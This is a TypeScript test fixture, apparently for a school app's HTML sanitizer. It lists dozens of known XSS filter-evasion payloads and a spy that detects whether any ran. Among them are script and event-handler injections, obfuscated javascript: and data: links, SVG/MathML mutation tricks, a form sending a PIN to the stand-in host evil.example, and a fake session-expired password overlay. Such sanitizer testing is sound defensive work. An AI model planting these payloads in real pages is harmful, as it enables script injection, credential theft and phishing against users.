// Well-known filter-evasion vectors, as a school server might send them in an announcement, a
// calendar entry or a lesson text. Each payload that ran would call `window.__xss` (from a frame
// `parent.__xss` or `top.__xss`), so a spy installed there tells whether anything ran.

/** The global a payload calls. */
export const SPY = '__xss';

/** The school's own pages and a foreign site, as the vectors name them. */
export const OK_SITE = 'https://sekolah.example';

export type Vector = readonly [name: string, html: string];

const js = 'java' + 'script:';

export const SCRIPT_VECTORS: Vector[] = [
  ['a script element', '<p>Info</p><script>__xss(1)</script>'],
  ['a script in upper case with a source', '<SCRIPT SRC=https://evil.example/x.js></SCRIPT><SCRIPT>__xss(2)</SCRIPT>'],
  ['a script split around another', '<scr<script>ipt>__xss(3)</scr</script>ipt>'],
  ['a script with a slash for a space', '<script/xss src="data:,__xss(4)"></script>'],
  ['a doubled opening bracket', '<<script>__xss(5);//<</script>'],
  ['a script inside a template', '<template><script>__xss(6)</script></template>'],
  ['a noscript attribute breaking out', '<noscript><p title="</noscript><img src=x onerror=__xss(7)>"></p></noscript>'],
  ['an image error handler', '<img src=x onerror=__xss(8)>'],
  ['a handler in mixed case', '<IMG SRC=x OnErRoR="__xss(9)">'],
  ['a handler written with entities', '<img src=x onerror="&#95;&#95;xss(10)">'],
  ['a broken attribute quote', '<img """><script>__xss(11)</script>">'],
  ['a body load handler', '<body onload=__xss(12)>'],
  ['an svg load handler', '<svg onload=__xss(13)>'],
  ['an svg load handler after a slash', '<svg/onload=__xss(14)>'],
  ['a mouse-over handler', '<div onmouseover="__xss(15)">Arahkan ke sini</div>'],
  ['a focus handler with autofocus', '<input autofocus onfocus=__xss(16)>'],
  ['a toggle handler', '<details open ontoggle=__xss(17)><summary>Rincian</summary></details>'],
  ['a media source error handler', '<video><source onerror=__xss(18)></video>'],
  ['a marquee start handler', '<marquee onstart=__xss(19)>Berjalan</marquee>'],
  ['a click handler on a good link', `<a href="${OK_SITE}" onclick="__xss(20)">Tautan</a>`],
  [
    'an animation handler',
    '<style>@keyframes x{}</style><p style="animation-name:x" onanimationstart="__xss(21)">A</p>',
  ],
];

export const LINK_VECTORS: Vector[] = [
  ['a javascript: link', `<a href="${js}__xss(30)">Klik</a>`],
  ['a javascript: link in mixed case', '<a href="JaVaScRiPt:__xss(31)">Klik</a>'],
  ['a javascript: link after a space', `<a href=" ${js}__xss(32)">Klik</a>`],
  ['a javascript: link with a tab entity', '<a href="jav&#x09;ascript:__xss(33)">Klik</a>'],
  ['a javascript: link with a line-feed entity', '<a href="jav&#x0A;ascript:__xss(34)">Klik</a>'],
  [
    'a javascript: link in decimal entities',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__xss(35)">Klik</a>',
  ],
  ['a javascript: link with a named colon', '<a href="&#x6A;avascript&colon;__xss(36)">Klik</a>'],
  ['a javascript: link after a control character', `<a href="\u0001${js}__xss(37)">Klik</a>`],
  ['a vbscript: link', '<a href="vbscript:__xss(38)">Klik</a>'],
  ['a data: link to a page', '<a href="data:text/html,<script>parent.__xss(39)</script>">Klik</a>'],
  ['a base64 data: link', '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3MoNDApPC9zY3JpcHQ+">Klik</a>'],
  ['a file: link', '<a href="file:///etc/passwd">Klik</a>'],
  ['an intent: link', '<a href="intent://scan/#Intent;scheme=zxing;end">Klik</a>'],
  ['a link without a scheme', '<a href="//evil.example/x">Klik</a>'],
  ['a link opening a new window without noopener', '<a href="https://evil.example/phish" target="_blank">Klik</a>'],
  [
    'an image-map area to another site',
    '<img usemap="#m" src="x" alt="peta"><map name="m"><area shape="rect" coords="0,0,500,500" href="https://evil.example/area" alt="Klik"></map>',
  ],
  [
    'an image-map area with javascript:',
    `<img usemap="#n" src="x" alt="peta"><map name="n"><area shape="rect" coords="0,0,500,500" href="${js}__xss(41)" alt="Klik"></map>`,
  ],
];

export const SVG_MATH_VECTORS: Vector[] = [
  ['a script inside svg', '<svg><script>__xss(50)</script></svg>'],
  ['an svg script with a data: source', '<svg><script href="data:,__xss(51)"/></svg>'],
  ['an svg link to javascript:', `<svg><a xlink:href="${js}__xss(52)"><text x="20" y="20">Klik</text></a></svg>`],
  ['an svg animation handler', '<svg><animate onbegin=__xss(53) attributeName=x dur=1s></svg>'],
  [
    'an svg set of a link address',
    `<svg><a><set attributeName="href" to="${js}__xss(54)"/><text x="20" y="20">Klik</text></a></svg>`,
  ],
  ['html inside svg foreignObject', '<svg><foreignObject><img src=x onerror=__xss(55)></foreignObject></svg>'],
  [
    'an svg use of a data: document',
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='parent.__xss(56)'/></svg>#x"/></svg>`,
  ],
  ['a mathml mglyph style mutation', '<math><mtext><table><mglyph><style><img src=x onerror=__xss(57)>'],
  ['a mathml link to javascript:', `<math><mi xlink:href="${js}__xss(58)">x</mi></math>`],
  [
    'a form and mathml nesting mutation',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss(59)>',
  ],
  ['an svg and style namespace confusion', '<svg></p><style><a id="</style><img src=1 onerror=__xss(60)>">'],
  [
    'mathml annotation-xml holding html',
    '<math><annotation-xml encoding="text/html"><style><img src=x onerror=__xss(61)></style></annotation-xml></math>',
  ],
];

export const FRAME_VECTORS: Vector[] = [
  ['a frame with a javascript: address', `<iframe src="${js}parent.__xss(70)"></iframe>`],
  ['a frame with srcdoc', '<iframe srcdoc="<script>parent.__xss(71)</script>"></iframe>'],
  ['a frame with a data: page', '<iframe src="data:text/html,<script>parent.__xss(72)</script>"></iframe>'],
  ['a frame over plain http', '<iframe src="http://insecure.example/"></iframe>'],
  [
    'nested frames',
    `<iframe src="${OK_SITE}/embed"><iframe srcdoc="<script>parent.__xss(73)</script>"></iframe></iframe>`,
  ],
  [
    'a frame asking to navigate the app',
    `<iframe src="https://video.example/embed/1" sandbox="allow-top-navigation allow-scripts allow-same-origin" onload="__xss(74)" name="x"></iframe>`,
  ],
  ['an object with javascript:', `<object data="${js}__xss(75)"></object>`],
  ['an embed with javascript:', `<embed src="${js}__xss(76)">`],
  ['a frameset', `<frameset><frame src="${js}__xss(77)"></frameset>`],
];

export const FORM_META_VECTORS: Vector[] = [
  ['a form posting to javascript:', `<form action="${js}__xss(80)"><input type=submit value="Kirim"></form>`],
  [
    'a form collecting a PIN',
    '<form action="https://evil.example/steal"><input name=pin placeholder="PIN"><button>Kirim</button></form>',
  ],
  ['a button with a javascript: form action', `<button formaction="${js}__xss(81)">Kirim</button>`],
  ['an isindex with an action', `<isindex action="${js}__xss(82)" type=image>`],
  ['a refresh to javascript:', `<meta http-equiv="refresh" content="0;url=${js}__xss(83)">`],
  ['a refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a base address to javascript:', `<base href="${js}__xss(84)//"><a href="/x">Klik</a>`],
  ['a base address to another site', '<base href="https://evil.example/"><a href="x">Klik</a>'],
  [
    'a linked document',
    '<link rel="import" href="https://evil.example/x.html"><link rel="stylesheet" href="https://evil.example/x.css">',
  ],
  [
    'a clobbering id',
    '<a id="__xss" href="https://evil.example">a</a><img name="cookie" src="x"><form id="location"></form>',
  ],
];

export const CSS_VECTORS: Vector[] = [
  ['a css expression', '<div style="width: expression(__xss(90))">x</div>'],
  ['a javascript: background', `<div style="background:url(${js}__xss(91))">x</div>`],
  ['a quoted javascript: background image', `<div style="background-image: url('${js}__xss(92)')">x</div>`],
  ['a behavior binding', '<div style="behavior: url(x.htc)">x</div>'],
  ['a moz binding', '<div style="-moz-binding: url(https://evil.example/x.xml#xss)">x</div>'],
  ['an expression split by a comment', '<div style="xss:expr/**/ession(__xss(93))">x</div>'],
  ['a url written with an escape', `<div style="background:u\\rl(${js}__xss(94))">x</div>`],
  ['a style sheet importing javascript:', `<style>@import '${js}__xss(95)';</style><p>x</p>`],
  [
    'a fixed box over the whole screen',
    '<p style="position:fixed;inset:0;z-index:99999;background:#fff">Sesi berakhir, masukkan password</p>',
  ],
];

export const ALL_VECTORS: Vector[] = [
  ...SCRIPT_VECTORS,
  ...LINK_VECTORS,
  ...SVG_MATH_VECTORS,
  ...FRAME_VECTORS,
  ...FORM_META_VECTORS,
  ...CSS_VECTORS,
];

/** Vectors that leave an element open which takes in all that follows them. */
const SWALLOWING = new Set(['a mathml mglyph style mutation', 'a form and mathml nesting mutation']);

/**
 * The vectors in one text, as one field of a reply would carry them, each after a paragraph that
 * names it; those that swallow what follows come last, so every other one stands on its own.
 */
export function vectorsInOneText(vectors: Vector[] = ALL_VECTORS): string {
  const ordered = [
    ...vectors.filter(([name]) => !SWALLOWING.has(name)),
    ...vectors.filter(([name]) => SWALLOWING.has(name)),
  ];
  return ordered.map(([name, html]) => `<p>Vektor: ${name}.</p>${html}`).join('\n');
}

/** The addresses a link tap may hand to the launcher. */
export const LAUNCHABLE = /^(https?:\/\/[^/]|mailto:|tel:)/i;

/**
 * Puts the spy where the page's own scripts find it (jsdom runs inline handlers in a global of
 * its own, not the test's) and collects what reaches it; `stop` takes it away again.
 */
export function installSpy(): { calls: string[]; stop(): void } {
  const calls: string[] = [];
  const heard = (event: Event) => calls.push(String((event as CustomEvent).detail));
  document.addEventListener('xss-ran', heard);
  const script = document.createElement('script');
  script.textContent = `window.${SPY} = function (n) { document.dispatchEvent(new CustomEvent('xss-ran', { detail: n })); };`;
  document.head.append(script);
  return {
    calls,
    stop() {
      document.removeEventListener('xss-ran', heard);
      script.remove();
    },
  };
}
